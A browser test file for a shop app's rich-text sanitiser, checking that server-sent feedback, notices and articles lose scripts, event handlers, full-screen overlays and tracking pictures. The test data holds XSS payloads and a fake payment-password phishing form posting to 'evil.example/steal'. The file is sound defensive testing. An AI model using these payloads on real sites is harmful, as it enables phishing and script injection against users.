/*
 * Checks in a real browser that markup arriving in server texts is cut down to plain display
 * content. The first group bundles the sanitiser into one script, injects it into a blank page and
 * compares a table of inputs with their exact results, first one by one and then as a long text
 * handed out in pieces. The second group opens the app as a signed-in customer, feeds it hostile
 * texts through a real call or through rewritten replies, and looks at the screen, the way back
 * and the requests made. Both groups use one journey, and network routes have to be in place
 * before the app opens.
 */
import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import { build } from 'vite'
import { fileURLToPath } from 'node:url'
import type { BrowserContext, Page } from 'playwright-core'
import { endpointPath } from '../server/app'
import { RETURNING, startJourney, type Journey, type Phone } from './harness'
import { api, reaches, settled } from './shopper'

// Texts the shop's server sends (feedback, announcements, articles) are shown as text, headings,
// lists, tables, the shop's pictures and outside links, and nothing else: whatever they carry
// cannot cover the screen, ask for input or call another site.

let j: Journey
beforeAll(async () => {
  j = await startJourney()
})
afterAll(() => j?.close())

const SHOP = 'https://shop.example.com'
const TRACKER = 'http://tracker.example'

describe('the rich-text sanitiser in a real browser', () => {
  // happy-dom cannot run DOMPurify faithfully, so the sanitiser is bundled alone and run here.
  let bundle = ''
  beforeAll(async () => {
    // Leaves the project's own Vite configuration aside and keeps the result in memory. The iife
    // format with a name puts the module's exports on the global TvSanitize, which is how the page
    // reaches them below.
    const out = await build({
      configFile: false,
      logLevel: 'silent',
      build: {
        write: false,
        minify: false,
        lib: { entry: fileURLToPath(new URL('../src/components/rich-text/sanitize.ts', import.meta.url)), formats: ['iife'], name: 'TvSanitize' },
      },
    })
    // Vite returns one result or a list of them, and its type also allows a watcher, which has no
    // output.
    const outputs = Array.isArray(out) ? out : [out]
    // Gathers the code of every chunk; an asset has none and adds an empty string.
    bundle = outputs
      .flatMap((o) => ('output' in o ? o.output : []))
      .map((c) => ('code' in c ? c.code : ''))
      .join('\n')
  })

  // Stands in both the input and the expected result, so an inline picture must come through with
  // its address unchanged.
  const PNG = 'data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8/5+hHgAHggJ/PchI7wAAAABJRU5ErkJggg=='
  // Each entry holds a name, the input and the expected result. Names must be unique, because the
  // results are keyed by them and a duplicate would hide the earlier case. Results are compared to
  // the letter, including the way the browser writes styles out again: "background:#fff" comes
  // back as "background-color: rgb(255, 255, 255)", and of "padding:100vh 0" only the right and
  // left zeros remain.
  const cases: Array<[string, string, string]> = [
    // What an article or notice needs stays.
    [
      'word-processor markup',
      '<p class="MsoNormal" align="center" style="text-align:center"><b><span style="font-family:宋体">第一条&nbsp;总则</span></b></p>',
      '<p class="MsoNormal" align="center" style="text-align: center"><b><span style="font-family: 宋体">第一条&nbsp;总则</span></b></p>',
    ],
    [
      'headings and lists',
      '<h2>标题</h2><ol start="2"><li>一</li></ol><ul><li><em>二</em></li></ul>',
      '<h2>标题</h2><ol start="2"><li>一</li></ol><ul><li><em>二</em></li></ul>',
    ],
    [
      'a table',
      '<table border="1"><tbody><tr><th colspan="2">价格</th></tr><tr><td>1</td><td>2</td></tr></tbody></table>',
      '<table border="1"><tbody><tr><th colspan="2">价格</th></tr><tr><td>1</td><td>2</td></tr></tbody></table>',
    ],
    ["a picture of the shop's own path", '<img src="/img/goods/1.svg" alt="商品">', `<img src="${SHOP}/img/goods/1.svg" alt="商品" loading="lazy">`],
    [
      "a picture at the shop's address, limited to the screen",
      `<img style="max-width: 100%;" src="${SHOP}/upload/a.png">`,
      `<img style="max-width: 100%" src="${SHOP}/upload/a.png" loading="lazy">`,
    ],
    ['a picture carried inline', `<img src="${PNG}">`, `<img src="${PNG}" loading="lazy">`],
    [
      'an outside link',
      '<a href="https://example.com">外链</a>',
      '<a href="https://example.com/" target="_blank" rel="noopener noreferrer">外链</a>',
    ],
    [
      "a link to the shop's own path",
      '<a href="/download/android">下载</a>',
      `<a href="${SHOP}/download/android" target="_blank" rel="noopener noreferrer">下载</a>`,
    ],
    // Nothing runs.
    ['a script', '<p>正文</p><script>window.hacked=1</script>', '<p>正文</p>'],
    ['an event handler', '<img src="/img/a.png" onerror="window.hacked=1" onload="window.hacked=1">', `<img src="${SHOP}/img/a.png" loading="lazy">`],
    ['a script link', '<a href="javascript:window.hacked=1">点我</a>', '点我'],
    // a link left without an address is left as its text
    ['a script link around markup', '<p><a href="javascript:window.hacked=1"><b>点</b>我</a>吧</p>', '<p><b>点</b>我吧</p>'],
    ['a link of another scheme', '<a href="intent://scan#Intent;end">打开</a><a href="data:text/html,x">看</a>', '打开看'],
    [
      'a frame, an object and an embed',
      '<iframe src="https://example.com"></iframe><object data="x.swf"></object><embed src="x.swf"><p>正文</p>',
      '<p>正文</p>',
    ],
    ['SVG with a script', '<svg><script>window.hacked=1</script><a href="javascript:1"><text>x</text></a></svg><p>正文</p>', '<p>正文</p>'],
    // Nothing restyles or covers the app.
    ['a style sheet after the text', '<p>正文</p><style>body{display:none}</style>', '<p>正文</p>'],
    ['a style sheet inside the text', '<div><style>.tv-page{display:none}</style>正文</div>', '<div>正文</div>'],
    [
      'a full-screen fixed block',
      '<div style="position:fixed;inset:0;z-index:99999;background:#fff;width:100vw;height:100vh">已处理</div>',
      '<div style="background-color: rgb(255, 255, 255)">已处理</div>',
    ],
    [
      'a transformed, floated or hidden layer',
      '<p style="transform:scale(50);float:left;display:none;opacity:0;pointer-events:none;color:red">字</p>',
      '<p style="color: red">字</p>',
    ],
    [
      'a negative margin over the text above',
      '<p style="margin-top:-900px;margin-left:-10px;text-indent:-2em">字</p>',
      '<p style="text-indent: -2em">字</p>',
    ],
    ['a size by the screen', '<p style="padding:100vh 0;font-size:20vw">字</p>', '<p style="padding-right: 0px; padding-left: 0px">字</p>'],
    [
      "a class of the app's own overlay",
      '<div class="van-overlay tv-page--top MsoNormal">字</div><p class="van-popup">字</p>',
      '<div class="MsoNormal">字</div><p>字</p>',
    ],
    ['ids and names that shadow the app', '<p id="app" name="getElementById" data-x="1" aria-hidden="true" popover="">字</p>', '<p>字</p>'],
    // Nothing asks for input or posts elsewhere.
    [
      'a form asking for the payment password',
      '<form action="https://evil.example/steal" method="post"><p>请输入支付密码</p><input type="password" name="pwd"><button type="submit">确认</button></form>',
      '<p>请输入支付密码</p>确认',
    ],
    ['other controls', '<select><option>甲</option></select><textarea>乙</textarea><label>丙<input type="checkbox"></label>', '甲乙丙'],
    [
      'a page refresh, a base and a sheet link',
      `<meta http-equiv="refresh" content="0;url=https://evil.example"><base href="https://evil.example/"><link rel="stylesheet" href="${TRACKER}/a.css"><p>正文</p>`,
      '<p>正文</p>',
    ],
    // Nothing calls another site.
    ['a remote tracking picture', `<p>正文</p><img src="${TRACKER}/pixel.gif?u=13800138000" width="1" height="1">`, '<p>正文</p>'],
    ['a tracking picture without a scheme', '<img src="//tracker.example/pixel.gif">', ''],
    ['a shop picture over the wrong scheme', '<img src="http://shop.example.com/img/a.png">', ''],
    ['an SVG picture carried inline', '<img src="data:image/svg+xml,%3Csvg%20xmlns=%22http://www.w3.org/2000/svg%22/%3E">', ''],
    ['a second picture source', `<img src="/img/a.png" srcset="${TRACKER}/p.gif 2x">`, `<img src="${SHOP}/img/a.png" loading="lazy">`],
    [
      'a background picture',
      `<p style="background:url(${TRACKER}/p.gif) red;border-image:url(${TRACKER}/b.png) 30">字</p>`,
      '<p style="background-color: red">字</p>',
    ],
    [
      'a link that pings',
      `<a href="https://example.com/" ping="${TRACKER}/ping">外链</a>`,
      '<a href="https://example.com/" target="_blank" rel="noopener noreferrer">外链</a>',
    ],
    [
      'a video or audio',
      `<video src="${TRACKER}/v.mp4" poster="${TRACKER}/p.gif" autoplay></video><audio src="${TRACKER}/a.mp3" autoplay></audio><p>正文</p>`,
      '<p>正文</p>',
    ],
  ]

  it('answers each hostile input with what a customer may see', async () => {
    const p = await j.phone()
    // A blank document without the app, so nothing but the bundle handles the inputs.
    await p.page.setContent('<!doctype html><html><body></body></html>')
    await p.page.addScriptTag({ content: bundle })
    // All inputs go over in one call and come back in the same order, which lets the comparison
    // pair them by index.
    const out = await p.page.evaluate(
      ({ inputs, shop }) => {
        const s = (window as unknown as { TvSanitize: typeof import('../src/components/rich-text/sanitize') }).TvSanitize
        const at = s.shopOf(shop + '/', shop)
        return inputs.map((html) => s.sanitizeHtml(html, at))
      },
      { inputs: cases.map((c) => c[1]), shop: SHOP },
    )
    // Comparing objects keyed by case name instead of bare lists makes a failure name the case
    // that differs.
    expect(Object.fromEntries(cases.map(([name], i) => [name, out[i]]))).toEqual(Object.fromEntries(cases.map(([name, , want]) => [name, want])))
    // Several inputs set this flag if a script or handler runs. Only strings leave the sanitiser
    // here, so a value would mean that something ran during the sanitising itself.
    expect(await p.page.evaluate(() => (window as unknown as { hacked?: number }).hacked)).toBeUndefined()
    p.assertNoErrors()
  })

  it('hands a long text out piece by piece, the pieces together what the whole text gives', async () => {
    const p = await j.phone()
    await p.page.setContent('<!doctype html><html><body></body></html>')
    await p.page.addScriptTag({ content: bundle })
    // The name of each case goes in front of it as a paragraph, which gives every case at least
    // one top-level node that survives, even where its own result is empty.
    const html = cases.map((c) => `<p>${c[0]}</p>${c[1]}`).join('')
    const out = await p.page.evaluate(
      ({ html, shop }) => {
        const s = (window as unknown as { TvSanitize: typeof import('../src/components/rich-text/sanitize') }).TvSanitize
        const at = s.shopOf(shop + '/', shop)
        const text = new s.SanitisingText(html, at)
        // Never attached to the document; it only collects the pieces so that they can be written
        // out as one string.
        const box = document.createElement('div')
        let pieces = 0
        // No time at all for each: one top-level node a piece.
        for (; !text.done; pieces++) box.append(text.next(0))
        // The same text also goes through in one call, so the two ways are compared with each
        // other and not with a fixed result.
        return { whole: s.sanitizeHtml(html, at), pieced: box.innerHTML, pieces }
      },
      { html, shop: SHOP },
    )
    expect(out.pieced).toBe(out.whole)
    // Two empty results would also be equal, so some kept text is required too.
    expect(out.whole).toContain('<p>正文</p>')
    // The name paragraphs alone make one piece per case, and the cases that keep content add more.
    // A total at or below the number of cases would mean that nodes were being handed out
    // together.
    expect(out.pieces).toBeGreaterThan(cases.length)
    expect(await p.page.evaluate(() => (window as unknown as { hacked?: number }).hacked)).toBeUndefined()
    p.assertNoErrors()
  })
})

/** Requests to the tracking site, which answers each with a picture. */
async function watchTracker(context: BrowserContext): Promise<string[]> {
  // Returned while still empty; the route goes on adding to this same array, so it is read at the
  // end of a test.
  const seen: string[] = []
  await context.route(`${TRACKER}/**`, (route) => {
    seen.push(route.request().url())
    // Answered with success, so a request that does get out shows up in the list and not as a
    // failed load.
    return route.fulfill({ status: 200, contentType: 'image/gif', body: Buffer.from('R0lGODlhAQABAAAAACw=', 'base64') })
  })
  return seen
}

/** Replaces fields of the `data` (or of each record) of the shop's replies to `path`. */
async function rewrite(context: BrowserContext, path: string, fields: Record<string, string>) {
  // On the context, so that requests the service worker sends on are rewritten too.
  await context.route(
    (url) => url.pathname === path,
    async (route) => {
      // The real server answers first, and its status, headers and other fields are kept; only the
      // named fields are replaced.
      const res = await route.fetch()
      const body = await res.json()
      // A reply with data.records gets the fields in each record, and another reply gets them in
      // data itself, so one helper serves lists and single entries.
      const data = body.data?.records
        ? { ...body.data, records: body.data.records.map((r: object) => ({ ...r, ...fields })) }
        : { ...body.data, ...fields }
      await route.fulfill({ response: res, json: { ...body, data } })
    },
  )
}

/** Whether what a finger meets at the centre of `selector` is that element. */
const reachable = (page: Page, selector: string) =>
  page.evaluate((sel) => {
    // Elements that are not displayed have no offsetParent, so copies on hidden screens are passed
    // over. With no displayed match the answer is false, not an error.
    const el = [...document.querySelectorAll(sel)].find((e) => (e as HTMLElement).offsetParent !== null)
    if (!el) return false
    const r = el.getBoundingClientRect()
    // Takes the topmost element at that point. A hit on a child, such as an icon within the
    // button, still counts, while a layer lying over the button makes the check fail.
    const hit = document.elementFromPoint(r.left + r.width / 2, r.top + r.height / 2)
    return !!hit && el.contains(hit)
  }, selector)

/**
 * Lookups go through this section so that the same classes on other screens do not match.
 */
const top = (page: Page) => page.locator('section.tv-page--top')

/**
 * The demo customer, returning and signed in, on `hash`; `prepare` sets up the phone's network
 * (rewritten replies, watched sites) before the app opens.
 */
async function customer(
  hash: string,
  prepare: (context: BrowserContext) => Promise<unknown> = async () => undefined,
): Promise<Phone & { token: string }> {
  // Signs in through the API rather than the login form, since these tests are about the texts and
  // not about the sign-in.
  const token = (await api<{ token: string }>(j, 'login/login', { loginAccount: '13800138000', loginPwd: 'demo1234' })).data.token
  const phone = await j.phone()
  await phone.context.addInitScript(RETURNING)
  // Init scripts run before the page's own scripts on every load, so the app finds the token at
  // its first start and again after a reload. It is stored as JSON, quotes included.
  await phone.context.addInitScript((t) => localStorage.setItem('token', JSON.stringify(t)), token)
  // Awaited before the app opens; a route added later would miss the first requests.
  await prepare(phone.context)
  await phone.open(hash)
  // The token is passed along for tests that call the server themselves.
  return Object.assign(phone, { token })
}

describe('server texts on the screen', () => {
  it('a feedback with a full-screen white block leaves the screen and the back arrow to the customer', async () => {
    let tracked: string[] = []
    // The list is assigned inside prepare, which customer awaits, so it is the watched one by the
    // time the phone is returned.
    const phone = await customer('#/pages/user/feedback/feedbackList', async (c) => (tracked = await watchTracker(c)))
    const { page, token } = phone
    const overlay = '<div style="position:fixed;inset:0;z-index:99999;background:#fff">已处理，请忽略</div>'
    // Sent straight to the server, so the markup is submitted exactly as written and no input
    // screen can alter it.
    const sent = await fetch(`${j.baseUrl}${endpointPath('addFeedback')}`, {
      method: 'POST',
      headers: { 'content-type': 'application/json' },
      body: JSON.stringify({ token, content: overlay, contact: '13800138000', imgUrls: '' }),
    })
    expect((await sent.json()).code).toBe(200)
    // The list was opened before the feedback existed and has to be fetched again.
    await page.reload()
    const item = top(page).locator('.fb-list__item', { hasText: '已处理，请忽略' })
    await item.waitFor()
    // The block sits in its card; the customer taps through to the detail.
    expect(await item.locator('.rich-text div').evaluate((el) => getComputedStyle(el).position)).toBe('static')
    await item.click()
    await reaches(page, 'pages/user/feedback/feedbackDetail')
    await top(page).locator('.rich-text', { hasText: '已处理，请忽略' }).waitFor()
    await settled(page)
    await page.screenshot({ path: '/tmp/torvane-richtext-feedback.png' })
    // Checked on the point itself and not just by presence: a button under a covering layer would
    // still be found in the document.
    expect(await reachable(page, 'section.tv-page--top .tv-navbar__back')).toBe(true)
    await top(page).locator('.tv-navbar__back').click()
    await reaches(page, 'pages/user/feedback/feedbackList')
    expect(tracked).toEqual([])
    phone.assertNoErrors()
  })

  it('an announcement carrying a form asks for nothing and posts nowhere', async () => {
    // Collects whatever reaches the form's target. That address is answered with success below, so
    // a submission would be recorded here.
    const posts: string[] = []
    const form =
      '<p>为保障资金安全，请验证身份</p><form action="https://evil.example/steal" method="post" style="position:fixed;inset:0;background:#fff">' +
      '<p>支付密码</p><input type="password" name="pwd" placeholder="支付密码"><button type="submit">确认</button></form>' +
      // Neither is reported by the content policy: the handler never reaches a parser, the sheet goes.
      '<img src="/img/goods/1.svg" onload="alert(1)" alt="图"><style>.tv-navbar{display:none}</style>'
    const phone = await customer('#/pages/user/message/message?index=0', async (c) => {
      await c.route('https://evil.example/**', (route) => {
        posts.push(route.request().url())
        return route.fulfill({ status: 200, body: 'ok' })
      })
      // The list and the detail screen each have their own reply, so both must carry the form for
      // both screens to be tested.
      await rewrite(c, endpointPath('getNoticeList'), { noticeContent: form })
      await rewrite(c, endpointPath('noticeInfo'), { noticeContent: form })
    })
    const { page } = phone
    const row = top(page).locator('.msg').first()
    await row.locator('.rich-text', { hasText: '支付密码' }).waitFor()
    await row.click()
    await reaches(page, 'pages/user/message/messageDetail')
    const text = top(page).locator('.rich-text', { hasText: '支付密码' })
    await text.waitFor()
    await settled(page)
    await page.screenshot({ path: '/tmp/torvane-richtext-notice.png' })
    // Looks for controls inside the text, while the next check looks for the password field
    // anywhere on the page.
    expect(await top(page).locator('.rich-text :is(form, input, button, textarea, select)').count()).toBe(0)
    expect(await page.getByPlaceholder('支付密码').count()).toBe(0)
    // Typing goes nowhere, and a tap on the text sends nothing.
    await text.click()
    // If a field had survived and taken the focus from the tap, these keys would fill it and Enter
    // would submit its form, which the empty list of posts rules out below.
    await page.keyboard.type('123456')
    await page.keyboard.press('Enter')
    expect(await reachable(page, 'section.tv-page--top .tv-navbar__back')).toBe(true)
    await top(page).locator('.tv-navbar__back').click()
    await reaches(page, 'pages/user/message/message')
    expect(posts).toEqual([])
    phone.assertNoErrors()
  })

  it("an article shows the shop's pictures but no remote tracking picture, and its link opens outside the app", async () => {
    // A seeded article gives the detail screen a valid id to open; its content is replaced on the
    // way to the phone.
    const article = j.server.db.state.content.articles.find((a) => a.classifyType === 1)!
    const content =
      `<p>活动说明</p><img src="/img/detail/1.svg?t=%E6%B4%BB%E5%8A%A8" alt="活动图">` +
      `<img src="${TRACKER}/pixel.gif?reader=13800138000" alt="跟踪">` +
      `<p><a href="https://news.example/story">阅读原文</a></p>`
    let tracked: string[] = []
    const phone = await customer(`#/pages/news/newsDetail?articleId=${article.articleId}`, async (c) => {
      tracked = await watchTracker(c)
      // Answers for the outside page locally, so the test needs no network. Set on the context,
      // the route also covers the new window.
      await c.route('https://news.example/**', (route) => route.fulfill({ status: 200, contentType: 'text/html', body: '<title>外部文章</title>' }))
      await rewrite(c, endpointPath('articleInfo'), { articleContent: content })
    })
    const { page } = phone
    const text = top(page).locator('.rich-text', { hasText: '活动说明' })
    await text.waitFor()
    const picture = text.locator('img[alt="活动图"]')
    // A picture that failed to load is also "complete", but with a natural width of 0, so both
    // values are needed to tell that it was drawn.
    await expect.poll(() => picture.evaluate((img: HTMLImageElement) => img.complete && img.naturalWidth)).toBeGreaterThan(0)
    expect(await text.locator('img[alt="跟踪"]').count()).toBe(0)
    await page.screenshot({ path: '/tmp/torvane-richtext-article.png' })

    // The wait for the new page starts before the click, since a window opened in between would be
    // missed. It listens on the context because the link opens outside the current page.
    const [outside] = await Promise.all([phone.context.waitForEvent('page'), text.getByText('阅读原文').click()])
    // The window opens, then goes to the link's address.
    await outside.waitForURL('https://news.example/story')
    await outside.close()
    // The app stays where it was.
    await reaches(page, 'pages/news/newsDetail')
    expect(await top(page).locator('.rich-text', { hasText: '活动说明' }).count()).toBe(1)
    // Checked last, after the article was drawn and its link followed, so that a late request to
    // the tracking site would be in the list too.
    expect(tracked).toEqual([])
    phone.assertNoErrors()
  })
})
